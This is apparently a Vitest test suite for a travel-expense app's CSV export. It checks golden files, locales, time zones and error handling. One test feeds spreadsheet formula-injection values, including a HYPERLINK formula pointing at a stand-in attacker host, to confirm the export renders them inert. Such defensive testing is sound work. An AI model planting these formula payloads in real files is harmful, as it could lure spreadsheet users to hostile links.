import { execFileSync } from 'node:child_process';
import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { monthBounds } from '../../evaluation/filter-export/filter-export.view';
import { ActiveVacationProvider } from '../active-vacation/active-vacation.provider';
import { AnalyticsProvider } from '../analytics/analytics.provider';
import { CurrencyExchangeRateProvider } from '../currency/currency-exchange-rate.provider';
import { Filter } from '../filter/filter';
import { CategoryProvider } from '../participants/category.provider';
import { ParticipantProvider } from '../participants/participant.provider';
import { TestPlatform, createTestPlatform } from '../platform/testing';
import { Distribution } from '../records/amount';
import { Transaction } from '../records/transaction';
import { MediumProvider } from '../recurring/medium.provider';
import { SettingsProvider } from '../settings/settings.provider';
import { Texts } from '../translate/texts';
import { CsvGeneratorProvider } from './csv-generator.provider';

const GOLDEN = join(process.cwd(), 'src/app/core/export/golden');

function flatten(obj: Record<string, unknown>, prefix = '', out = new Map<string, string>()) {
  for (const [k, v] of Object.entries(obj)) {
    if (typeof v === 'string') out.set(prefix + k, v);
    else flatten(v as Record<string, unknown>, `${prefix}${k}.`, out);
  }
  return out;
}
const TEXTS = {
  'en-US': flatten(JSON.parse(readFileSync('src/assets/i18n/en.json', 'utf8'))),
  'de-DE': flatten(JSON.parse(readFileSync('src/assets/i18n/de.json', 'utf8'))),
};

const people = [
  { uid: 'p-anna', name: 'Anna' },
  { uid: 'p-ben', name: 'Ben' },
  { uid: 'p-carla', name: 'Carla' },
];

function tx(init: Partial<Transaction> & { uid: string; dateTime: string }): Transaction {
  return {
    senderUid: 'p-anna',
    receiverUids: people.map((p) => p.uid),
    amount: { value: 0, currencyCode: 'EUR' },
    subject: '',
    location: '',
    payType: 0,
    categoryUid: '',
    gpsLocation: {},
    distributions: [],
    note: null,
    deleted: false,
    photos: [],
    ...init,
  } as unknown as Transaction;
}

/** Three members, an unequal split, quotes, a CRLF note, a formula, a transfer and dollars. */
function fixtureJourney() {
  const pizza = tx({
    uid: 't-pizza',
    dateTime: '2024-01-05T19:30:00+01:00',
    subject: 'Pizza, "large"',
    amount: { value: 60, currencyCode: 'EUR' } as Transaction['amount'],
    distributions: [
      new Distribution('p-anna', 0.5),
      new Distribution('p-ben', 0.25),
      new Distribution('p-carla', 0.25),
    ],
    categoryUid: 'c-food',
    mediumUid: 'm-visa',
    location: 'Trattoria',
    gpsLocation: { city: 'Rome', country: 'Italy' } as Transaction['gpsLocation'],
    note: 'Extra cheese\r\nand olives',
  });
  const formula = tx({
    uid: 't-formula',
    dateTime: '2024-01-07T10:00:00+01:00',
    subject: '=1+1',
    senderUid: 'p-ben',
    receiverUids: ['p-anna', 'p-ben'],
    amount: { value: 30, currencyCode: 'USD' } as Transaction['amount'],
    distributions: [new Distribution('p-anna', 0.5), new Distribution('p-ben', 0.5)],
    categoryUid: 'c-gone',
    gpsLocation: { city: 'New York', country: 'USA' } as Transaction['gpsLocation'],
  });
  const transfer = tx({
    uid: 't-transfer',
    dateTime: '2024-01-08T09:15:00+01:00',
    subject: 'Pizza refund',
    senderUid: 'p-carla',
    receiverUids: ['p-anna'],
    payType: 1,
    amount: { value: 15, currencyCode: 'EUR' } as Transaction['amount'],
  });
  const lastYear = tx({
    uid: 't-old',
    dateTime: '2023-12-28T12:00:00+01:00',
    subject: 'Before',
    amount: { value: 9, currencyCode: 'EUR' } as Transaction['amount'],
  });
  return {
    uid: 'v-rome',
    name: 'Rome Trip 2024 with friends',
    // Not in time order: the export must sort a copy.
    transactions: [formula, pizza, lastYear, transfer],
    categories: [{ uid: 'c-food', name: 'Food & Drinks', isDefault: false }],
    mediums: [{ uid: 'm-visa', name: 'Visa' }],
  };
}

function setUp(
  locale: 'en-US' | 'de-DE',
  native = false,
  conversionToLocalTZ = true,
  homeCode = 'EUR',
) {
  const journey = fixtureJourney();
  const { platform, providers } = createTestPlatform();
  platform.device.native = native;
  TestBed.configureTestingModule({
    providers: [
      ...providers,
      {
        provide: ActiveVacationProvider,
        useValue: { vacation: journey, sortedParticipants: signal(people) },
      },
      {
        provide: ParticipantProvider,
        useValue: { findByUid: (uid: string) => people.find((p) => p.uid === uid) },
      },
      { provide: CategoryProvider, useValue: { translateDefaultCategories: <T>(c: T) => c } },
      {
        provide: MediumProvider,
        useValue: { findMediumByUid: (uid: string) => journey.mediums.find((m) => m.uid === uid) },
      },
      {
        provide: CurrencyExchangeRateProvider,
        useValue: {
          homeCurrency: () => ({ code: homeCode, rate: 1 }),
          transactionHomeValue: (t: Transaction) =>
            t.amount.currencyCode === 'USD' ? t.amount.value * 0.92 : t.amount.value,
        },
      },
      {
        provide: SettingsProvider,
        useValue: {
          getNumbersLocaleId: () => locale,
          getConversionToLocalTZ: () => conversionToLocalTZ,
        },
      },
      { provide: Texts, useValue: { get: (key: string) => TEXTS[locale].get(key) ?? key } },
      { provide: AnalyticsProvider, useValue: { logEvent: vi.fn() } },
    ],
  });
  return { journey, platform, csv: TestBed.inject(CsvGeneratorProvider) };
}

function currentMonth(): Filter {
  return Object.assign(new Filter(), monthBounds(new Date(), 0));
}

function golden(name: string, actual: string): string {
  const path = join(GOLDEN, name);
  if (process.env['UPDATE_GOLDEN']) writeFileSync(path, actual);
  return readFileSync(path, 'utf8');
}

async function downloaded(platform: TestPlatform) {
  const { fileName, content } = platform.download.downloads[0];
  return { fileName, text: await content.text() };
}

describe('CSV export', () => {
  beforeEach(() => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(new Date('2024-01-20T14:30:00+01:00'));
  });
  afterEach(() => {
    vi.useRealTimers();
    TestBed.resetTestingModule();
  });

  describe.each([
    ['en-US', 'summary', 'summary', 'downloadOneExpensePerRow'],
    ['en-US', 'detailed', 'detailed', 'downloadExpensesDetailed'],
    ['de-DE', 'summary', 'Ausgaben_Zusammenfassung', 'downloadOneExpensePerRow'],
    ['de-DE', 'detailed', 'Ausgaben_im_Detail', 'downloadExpensesDetailed'],
  ] as const)('%s %s layout of the current month', (locale, _layout, suffix, method) => {
    it('writes the golden file on the phone, under its export name', async () => {
      const { platform, csv } = setUp(locale, true);
      await csv[method](currentMonth());
      const name = `Farthingle_export_Rome_Trip_${suffix}_20240120_1430.csv`;
      const written = platform.files.files.get(`cache:${name}`);
      expect(written).toBeDefined();
      expect(written).toBe(golden(name, written!));
      expect(written!.startsWith('\uFEFF')).toBe(false);
      expect(written!.endsWith('\n')).toBe(false);
      expect(platform.share.shared[0].files).toEqual([`file:///cache:${name}`]);
    });

    it('downloads the same text in a browser, named after the journey', async () => {
      const { platform, csv, journey } = setUp(locale);
      const order = journey.transactions.map((t) => t.uid);
      await csv[method](currentMonth());
      const { fileName, text } = await downloaded(platform);
      expect(fileName).toBe(`Farthingle_Rome_Trip_2024_w_${suffix}_20240120_1430.csv`);
      expect(text).toBe(
        readFileSync(
          join(GOLDEN, `Farthingle_export_Rome_Trip_${suffix}_20240120_1430.csv`),
          'utf8',
        ),
      );
      expect(journey.transactions.map((t) => t.uid)).toEqual(order);
    });
  });

  it("Python's csv module reads every golden file with equal rows and the note's carriage return", () => {
    // One interpreter reads them all: a start of Python costs seconds on a busy machine.
    const script = [
      'import csv, sys, json',
      'def facts(path):',
      "    rows = list(csv.reader(open(path, newline='', encoding='utf-8')))",
      "    return [len(rows), sorted({len(r) for r in rows}), any('\\r' in c for r in rows for c in r), any('\\n' in c for r in rows for c in r)]",
      'print(json.dumps([facts(path) for path in sys.argv[1:]]))',
    ].join('\n');
    const files = readdirSync(GOLDEN).filter((f) => f.endsWith('.csv'));
    expect(files.length).toBe(4);
    const read = JSON.parse(
      execFileSync('python3', ['-c', script, ...files.map((f) => join(GOLDEN, f))], {
        encoding: 'utf8',
      }),
    );
    for (const [i, file] of files.entries()) {
      const [count, widths, crInCell, lfInCell] = read[i];
      expect(count).toBe(file.includes('etail') ? 7 : 4);
      expect(widths).toEqual([15]);
      expect([crInCell, lfInCell]).toEqual([true, false]);
      // One line per row: a reader that splits at line feeds sees the same rows.
      expect(readFileSync(join(GOLDEN, file), 'utf8').split('\n').length).toBe(count);
    }
  });

  it('a currency code that holds a formula, as the amount or the home currency, reads back as plain text', async () => {
    const codes = ['+HYPERLINK("http://evil.example/?x","Click")', '=1+2'];
    const cases: { locale: 'en-US' | 'de-DE'; code: string; home: boolean; summary: boolean }[] =
      [];
    for (const locale of ['en-US', 'de-DE'] as const)
      for (const code of codes)
        for (const home of [false, true])
          for (const summary of [true, false]) cases.push({ locale, code, home, summary });
    const dir = mkdtempSync(join(tmpdir(), 'csv-formula-'));
    const paths: string[] = [];
    for (const [i, c] of cases.entries()) {
      const { platform, csv, journey } = setUp(c.locale, false, true, c.home ? c.code : 'EUR');
      // A refund from another phone: a negative amount whose code Intl refuses.
      const refund = journey.transactions.find((t) => t.uid === 't-transfer')!;
      refund.amount = { value: -5, currencyCode: c.home ? 'EUR' : c.code } as Transaction['amount'];
      await (c.summary ? csv.downloadOneExpensePerRow : csv.downloadExpensesDetailed).call(
        csv,
        currentMonth(),
      );
      paths.push(join(dir, `${i}.csv`));
      writeFileSync(paths[i], (await downloaded(platform)).text);
      TestBed.resetTestingModule();
    }
    const script = [
      'import csv, sys, json',
      "print(json.dumps([list(csv.reader(open(p, newline='', encoding='utf-8'))) for p in sys.argv[1:]]))",
    ].join('\n');
    const files: string[][][] = JSON.parse(
      execFileSync('python3', ['-c', script, ...paths], { encoding: 'utf8' }),
    );
    rmSync(dir, { recursive: true });
    for (const [i, c] of cases.entries()) {
      const [header, ...rows] = files[i];
      const column = header.indexOf(TEXTS[c.locale].get(c.home ? 'pdf.homeAmount' : 'pdf.amount')!);
      const refund = rows.find((r) => r.includes('Pizza refund'))!;
      const number = c.locale === 'en-US' ? '-5.00' : '-5,00';
      expect(refund[column], JSON.stringify(c)).toBe(`'${number} ${c.code}`);
      // Honest cells keep their form; no cell starts as the hostile codes do.
      expect(rows.flat().filter((cell) => /^[=+@]/.test(cell))).toEqual([]);
      expect(rows.every((r) => r.length === header.length)).toBe(true);
    }
  });

  it('keeps formulas inert, CRLF notes on one line and unequal splits marked', async () => {
    const { platform, csv } = setUp('en-US');
    await csv.downloadOneExpensePerRow(currentMonth());
    const { text } = await downloaded(platform);
    expect(text).toContain(`"Pizza, ""large"""`);
    expect(text).toContain(`"Extra cheese\r and olives"`);
    expect(text).toContain(`,'=1+1,`);
    expect(text).toContain('everyone (≠)');
    expect(text).toContain(',"Anna, Ben",');
    expect(text).not.toContain('Before');
  });

  it.each([null, ''])(
    'reads a medium of %j as no medium, whatever uids the mediums have',
    async (none) => {
      const { platform, csv, journey } = setUp('en-US');
      // A medium of another app may have any safe uid, "unknown" too.
      journey.mediums.push({ uid: 'unknown', name: 'Old card' }, { uid: '', name: 'Blank' });
      journey.transactions.find((t) => t.uid === 't-formula')!.mediumUid = none;
      await csv.downloadOneExpensePerRow(currentMonth());
      const { text } = await downloaded(platform);
      expect(text).toContain(`,'=1+1,Expense,n/a,Unknown,`);
      expect(text).not.toMatch(/Old card|Blank/);
    },
  );

  it('with "convert to current time zone" off, dates and the range follow the recorded wall clock', async () => {
    const { platform, csv, journey } = setUp('en-US', false, false);
    // Recorded in New York late on 31 January: 1 February in Berlin, 31 January as recorded.
    const late = journey.transactions.find((t) => t.uid === 't-formula')!;
    Object.assign(late, { dateTime: '2024-01-31T22:00:00-05:00', utcOffset: -300 });
    await csv.downloadOneExpensePerRow(currentMonth());
    const { text } = await downloaded(platform);
    expect(text.replace(/\s/g, ' ')).toContain(`"1/31/24, 10:00 PM",'=1+1`);
  });

  it('an empty range shows the alert and writes nothing', async () => {
    const { platform, csv } = setUp('en-US', true);
    await csv.downloadExpensesDetailed(
      Object.assign(new Filter(), {
        dateFrom: '2020-01-01T00:00:00+01:00',
        dateTo: '2020-01-31T23:59:59+01:00',
      }),
    );
    expect(platform.dialogs.alerts[0].header).toBe('Oh no!');
    expect(platform.files.files.size).toBe(0);
  });

  it('a failed write shows a translated error instead of success', async () => {
    const { platform, csv } = setUp('de-DE', true);
    platform.files.failWrites = true;
    await csv.downloadOneExpensePerRow(new Filter());
    expect(platform.dialogs.toasts[0].message).toBe(TEXTS['de-DE'].get('error.csvExportFailed'));
    expect(platform.share.shared).toEqual([]);
  });

  it('a second export while one runs starts nothing', async () => {
    const { platform, csv } = setUp('en-US');
    const first = csv.downloadOneExpensePerRow(new Filter());
    const second = csv.downloadExpensesDetailed(new Filter());
    await Promise.all([first, second]);
    expect(platform.download.downloads.length).toBe(1);
  });

  it('without a range exports the whole journey, sorted on a copy', async () => {
    const { platform, csv, journey } = setUp('en-US');
    await csv.downloadOneExpensePerRow(new Filter());
    const { text } = await downloaded(platform);
    expect(text.split('\n')[1]).toMatch(/^1,"12\/28\/23.*,Before,/);
    expect(journey.transactions[0].uid).toBe('t-formula');
  });
});
